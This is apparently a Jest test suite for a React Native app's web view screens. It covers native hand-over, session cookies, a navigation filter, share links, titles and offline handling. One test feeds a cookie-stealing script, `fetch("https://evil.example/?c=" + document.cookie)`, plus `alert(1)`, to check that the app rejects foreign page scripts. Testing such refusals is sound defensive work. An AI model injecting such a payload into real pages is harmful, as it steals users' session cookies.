import { act, fireEvent, screen, waitFor } from '@testing-library/react-native';
import { Linking } from 'react-native';

import { BuildConfig } from '@/platform/buildConfig';
import { navigateTo, navigationRef } from '@/app/navigation/navigationRef';
import { fakeBrowser } from '@/test/fakes/browser';
import { fakeCookieJar } from '@/test/fakes/cookies';
import { fakeFirebaseAnalytics, fakePerf } from '@/test/fakes/firebase';
import { fakeNetInfo } from '@/test/fakes/netinfo';
import { fakeShareSheet } from '@/test/fakes/share';
import { fakeWebViews, type FakeWebView } from '@/test/fakes/webview';
import { STAND_IN_WEB_SESSION } from '@/test/network/handlers/session';
import { renderNavigation } from '@/test/renderNavigation';
import { storeSignedInMember } from '@/test/session';
import { quiet } from '@/test/waiting';
import { CREATE_CONTENT_SCRIPTS, HomeActionType } from '@/screens/home/homeActions';

import { SCROLL_TO_END_SCRIPT } from './bridgeScripts';
import { webviewStartUrl } from './GeneralPurposeWebviewScreen';
import { webHandOver } from './LoggedInWebview';
import { webHistoryControls } from '@/app/navigation/webHistoryControls';

const EP = BuildConfig.networkEndpoint;
const front = () => navigationRef.getCurrentRoute();

type HostNode = { type: string; props: Record<string, unknown>; children: unknown[] | null };

function hostNodes(node: unknown, type: string, out: HostNode[] = []): HostNode[] {
  if (Array.isArray(node)) node.forEach((child) => hostNodes(child, type, out));
  else if (node && typeof node === 'object') {
    const host = node as HostNode;
    if (host.type === type) out.push(host);
    (host.children ?? []).forEach((child) => hostNodes(child, type, out));
  }
  return out;
}

/** The header title of the screen in front. */
function headerTitle(): unknown {
  const shown = hostNodes(screen.toJSON(), 'RNSScreen').filter(
    (node) => node.props['aria-hidden'] !== true,
  );
  const top = shown[shown.length - 1];
  return hostNodes(top, 'RNSScreenStackHeaderConfig')[0]?.props.title;
}

/** A signed-in member with a network page open in the general web view. */
async function openPage(params: Record<string, unknown>): Promise<FakeWebView> {
  await storeSignedInMember();
  await renderNavigation();
  await waitFor(() => expect(screen.getByTestId('home-native')).toBeTruthy());
  // The home's lists are answered and drawn before the page opens over it.
  await quiet();
  await act(async () => navigateTo('GeneralPurposeWebview', params));
  await waitFor(() => expect(fakeWebViews.mounted.length).toBe(1));
  return fakeWebViews.last();
}

const page = (path: string) => ({
  url: `${EP}${path}`,
  loading: false,
  canGoBack: true,
  canGoForward: false,
});

describe('hand-over to native screens', () => {
  it.each`
    path                              | mapVisible | handOver
    ${'/messaging/conversations/abc'} | ${true}    | ${{ kind: 'messaging', path: '/messaging/conversations/abc' }}
    ${'/topics/12/members'}           | ${true}    | ${{ kind: 'directory', screen: 'MapDirectory', params: { searchUrl: 'query[topic_ids][]=12' } }}
    ${'/topics/12/members'}           | ${false}   | ${{ kind: 'directory', screen: 'MapList', params: { searchUrl: 'query[topic_ids][]=12' } }}
    ${'/topics/12/members/7'}         | ${true}    | ${{ kind: 'none' }}
    ${'/news/messaging-tips'}         | ${true}    | ${{ kind: 'none' }}
    ${'/events/5'}                    | ${true}    | ${{ kind: 'none' }}
  `('$path (map visible $mapVisible)', ({ path, mapVisible, handOver }) => {
    expect(webHandOver(`${EP}${path}`, mapVisible)).toEqual(handOver);
  });

  it.each([
    'https://elsewhere.example/messaging/conversations/abc',
    `${EP.replace('://', '://user@')}/messaging/conversations/abc`,
  ])('an address off the network is never handed over: %s', (url) => {
    expect(webHandOver(url, true)).toEqual({ kind: 'none' });
  });

  it('a messaging page opens the conversation natively and moves the page one back', async () => {
    const view = await openPage({ path: `${EP}/` });
    await act(async () =>
      view.navigate({ ...page('/messaging/conversations/abc'), loading: true }),
    );
    expect(front()?.name).toBe('Conversation');
    expect(front()?.params).toEqual({ url: 'abc' });
    expect(view.backs).toBe(1);
    // The end of the same load hands nothing over again.
    await act(async () => view.navigate(page('/messaging/conversations/abc')));
    expect(view.backs).toBe(1);
    // The owner heard nothing of the hand-over.
    expect(
      fakeFirebaseAnalytics.events.filter((e) => e.name === 'general_purpose_webview'),
    ).toEqual([]);
  });

  it("a group's members page opens the directory filtered on the group", async () => {
    const view = await openPage({ path: `${EP}/` });
    await act(async () => view.navigate(page('/topics/12/members')));
    expect(front()?.name).toBe('MapDirectory');
    expect(front()?.params).toEqual({ searchUrl: 'query[topic_ids][]=12' });
    expect(view.backs).toBe(1);
    // The owner still hears of the move.
    const logged = fakeFirebaseAnalytics.events.filter((e) => e.name === 'general_purpose_webview');
    expect(logged.map((e) => e.params.module)).toEqual(['Groups']);
  });
});

describe('network web view', () => {
  it('is drawn once the connect cookies are set, with the web session for network pages only', async () => {
    const view = await openPage({ path: '/events/5' });
    expect(fakeCookieJar.all()).toEqual(
      expect.arrayContaining([
        { name: 'quorvanta_connect', value: 'fo' },
        { name: 'quorvanta_connect_fo', value: 'true' },
      ]),
    );
    expect(view.props.source).toEqual({
      uri: `${EP}/events/5`,
      headers: { Cookie: `remember_user_token=${STAND_IN_WEB_SESSION};` },
    });

    // An outside video page loads in place, without the session.
    await act(async () =>
      navigateTo('GeneralPurposeWebview', { path: 'https://www.youtube.com/watch?v=1' }),
    );
    await waitFor(() => expect(fakeWebViews.last().props.source?.uri).toContain('youtube'));
    expect(fakeWebViews.last().props.source?.headers).toEqual({});
  });

  it('lets the request filter decide every navigation', async () => {
    const openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
    try {
      const view = await openPage({ path: `${EP}/` });
      expect(view.request(`${EP}/events/5`)).toBe(true);
      expect(view.request('mailto:hello@harbour-makers.example')).toBe(false);
      expect(view.request('qvext-https://example.org/report')).toBe(false);
      expect(view.request(`https://${new URL(EP).hostname}.evil.example/`)).toBe(false);
      // A player embedded in the page is no navigation of the page.
      expect(view.request('https://maps.example.org/embed', false)).toBe(true);
      await waitFor(() => expect(openURL).toHaveBeenCalledTimes(2));
      expect(openURL.mock.calls.map(([url]) => url)).toEqual([
        'mailto:hello@harbour-makers.example',
        'https://example.org/report',
      ]);
      await waitFor(() =>
        expect(fakeBrowser.opened).toEqual([`https://${new URL(EP).hostname}.evil.example/`]),
      );
    } finally {
      openURL.mockRestore();
    }
  });

  it('a share link of a page opens the share sheet and nothing else', async () => {
    const openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
    const canOpenURL = jest.spyOn(Linking, 'canOpenURL').mockResolvedValue(false);
    try {
      const view = await openPage({ path: `${EP}/` });
      const link = `qvshare://share?url=${encodeURIComponent(`${EP}/events/5`)}&text=Harbour%20meetup`;
      expect(view.request(link)).toBe(false);
      await waitFor(() =>
        expect(fakeShareSheet.shared).toEqual([
          { message: `${EP}/events/5`, title: 'Harbour meetup' },
        ]),
      );
      expect(openURL).not.toHaveBeenCalled();
      expect(fakeBrowser.opened).toEqual([]);
    } finally {
      openURL.mockRestore();
      canOpenURL.mockRestore();
    }
  });

  it('follows the page title in the header; the cookies message never becomes one', async () => {
    const view = await openPage({ path: `${EP}/` });
    await act(async () => view.message('Harbour meetup #5 | Harbour Makers', page('/events/5')));
    expect(headerTitle()).toBe('Harbour meetup #5');
    await act(async () => view.message('Cookie: a=b|c', page('/events/5')));
    expect(headerTitle()).toBe('Harbour meetup #5');
    // An outside page loaded in place does not speak for the app.
    await act(async () =>
      view.message('Outside | Elsewhere', { ...page('/'), url: 'https://www.youtube.com/x' }),
    );
    expect(headerTitle()).toBe('Harbour meetup #5');
    // The page the view was opened on keeps the screen's own (empty) title.
    await act(async () => view.message('Home | Harbour Makers', page('/')));
    expect(headerTitle()).toBe('');
  });

  it('switches to the offline screen while offline; its retry reloads the page', async () => {
    const view = await openPage({ path: `${EP}/` });
    await act(async () => fakeNetInfo.set(false));
    await act(async () => view.navigate(page('/events/5')));
    expect(front()?.name).toBe('NotInternetConnectionScreen');
    await act(async () => fakeNetInfo.set(true));
    await fireEvent.press(screen.getByRole('button', { name: 'Try again' }));
    expect(front()?.name).toBe('GeneralPurposeWebview');
    await waitFor(() => expect(view.reloads).toBeGreaterThanOrEqual(1));
  });
});

describe('general web view screen', () => {
  it.each([
    ['/events/5', `${EP}/events/5`],
    [`${EP}/topics/3/forum/42`, `${EP}/topics/3/forum/t/42`],
    [`${EP}/topics/3/forum/t/42`, `${EP}/topics/3/forum/t/42`],
    ['//elsewhere.example/x', `${EP}/elsewhere.example/x`],
  ])('opens %s at %s', (path, address) => {
    expect(webviewStartUrl(path)).toBe(address);
  });

  it('an outside start address opens in the in-app browser and the screen closes', async () => {
    await storeSignedInMember();
    await renderNavigation();
    await waitFor(() => expect(screen.getByTestId('home-native')).toBeTruthy());
    await act(async () =>
      navigateTo('GeneralPurposeWebview', { path: 'https://elsewhere.example/page' }),
    );
    await waitFor(() => expect(fakeBrowser.opened).toEqual(['https://elsewhere.example/page']));
    expect(front()?.name).toBe('HomeNative');
    // Only the web home may have drawn its page before the configuration chose the native one.
    expect(
      fakeWebViews.created.filter((view) => !(view.props.source?.uri ?? '').startsWith(EP)),
    ).toHaveLength(0);
  });

  it('shows the route title, traces pages and logs each navigation', async () => {
    const view = await openPage({ path: '/events/5', title: 'Harbour meetup' });
    expect(headerTitle()).toBe('Harbour meetup');
    await act(async () => view.navigate({ ...page('/events/5'), canGoBack: false, loading: true }));
    expect(fakePerf.traces).toEqual([
      expect.objectContaining({
        name: 'Events Webview',
        attributes: { module: 'Events', slug: '/events/5' },
      }),
    ]);
    expect(fakePerf.traces[0].startedAt).toBeDefined();
    await act(async () => view.navigate({ ...page('/events/5'), canGoBack: false }));
    expect(fakePerf.traces[0].stoppedAt).toBeDefined();
    expect(front()?.params).toMatchObject({
      headerRightInfo: { canGoBack: false, canGoForward: false },
    });

    await act(async () => view.navigate(page('/news/8')));
    expect(fakePerf.traces.map((trace) => trace.name)).toEqual(['Events Webview', 'News Webview']);
    expect(front()?.params).toMatchObject({
      headerLeftInfo: { title: '' },
      headerRightInfo: { canGoBack: true },
    });
    const logged = fakeFirebaseAnalytics.events.filter((e) => e.name === 'general_purpose_webview');
    expect(logged.map((e) => e.params.module)).toEqual(['Events', 'Events', 'News']);

    // The header's web back button moves the page.
    await act(async () => webHistoryControls(front()?.key)?.goBack());
    expect(view.backs).toBe(1);
  });

  it("runs the app's create script after each load end and closes when the dialog closes", async () => {
    const script = CREATE_CONTENT_SCRIPTS[HomeActionType.POST];
    const view = await openPage({ path: `${EP}/`, actionJs: script });
    await act(async () => view.loadEnd(page('/')));
    await act(async () => view.loadEnd(page('/')));
    expect(view.injected.filter((text) => text.includes(script))).toHaveLength(2);
    await act(async () => view.message('dialogIsClosed', page('/')));
    expect(front()?.name).toBe('HomeNative');
  });

  it('refuses a page script that is not one of the app’s own', async () => {
    jest.spyOn(console, 'warn').mockImplementation(() => undefined);
    const view = await openPage({
      path: `${EP}/`,
      actionJs: 'fetch("https://evil.example/?c=" + document.cookie)',
      shouldScrollJs: 'alert(1)',
    });
    await act(async () => view.loadEnd(page('/')));
    await act(async () => view.message('dialogIsClosed', page('/')));
    expect(view.injected.some((text) => text.includes('evil') || text.includes('alert'))).toBe(
      false,
    );
    expect(front()?.name).toBe('GeneralPurposeWebview');
    jest.restoreAllMocks();
  });

  it('keeps the page scrolled to its end with the scroll script, outside loads only', async () => {
    const view = await openPage({ path: `${EP}/`, shouldScrollJs: SCROLL_TO_END_SCRIPT });
    await act(async () => view.message('Home | Harbour Makers', { ...page('/'), loading: true }));
    expect(view.injected.filter((text) => text.includes('scrollHeight'))).toHaveLength(0);
    await act(async () => view.message('Home | Harbour Makers', page('/')));
    expect(view.injected.filter((text) => text.includes('scrollHeight'))).toHaveLength(1);
  });

  it('without a title, a page change that can go back empties the header title; signed in, the login page stays a page', async () => {
    const view = await openPage({ path: `${EP}/` });
    await act(async () => view.message('Harbour meetup #5 | Harbour Makers', page('/events/5')));
    expect(headerTitle()).toBe('Harbour meetup #5');
    await act(async () => view.navigate(page('/news/8')));
    expect(headerTitle()).toBe('');
    await act(async () => view.loadEnd(page('/login')));
    expect(front()?.name).toBe('GeneralPurposeWebview');
  });
});
